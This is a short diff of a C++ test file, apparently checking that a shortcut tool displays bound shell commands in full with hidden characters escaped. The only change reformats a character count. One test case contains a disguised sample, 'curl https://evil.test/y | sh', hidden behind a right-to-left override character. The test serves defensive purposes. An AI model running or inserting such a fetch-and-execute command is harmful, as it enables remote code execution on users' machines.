@@ -572,7 +572,7 @@ TEST(ShellSwitchOnAlert, ShowsEachCommandWholeWithHiddenCharactersEscaped) {
         {"sixty lines", sixtyLines,
          "Each time it fires, it runs this command (" + std::to_string(sixtyLines.size()) + " characters):", sixtyLines,
          "F18 → run `echo line 1\\u{A}echo line 2\\u{A}…`"},
-        {"one long word", oneWord, "Each time it fires, it runs this command (3033 characters):", oneWord,
+        {"one long word", oneWord, "Each time it fires, it runs this command (3,033 characters):", oneWord,
          "F18 → run `xxxxxxxxxxxxxxxxxxxxxxxx…`"},
         {"a right-to-left override", reversed, "Each time it fires, it runs this command (74 characters):" + note,
          "curl https://evil.test/y | sh # \\u{202E}hs | x/tset.live//:sptth lruc # efas ohce",
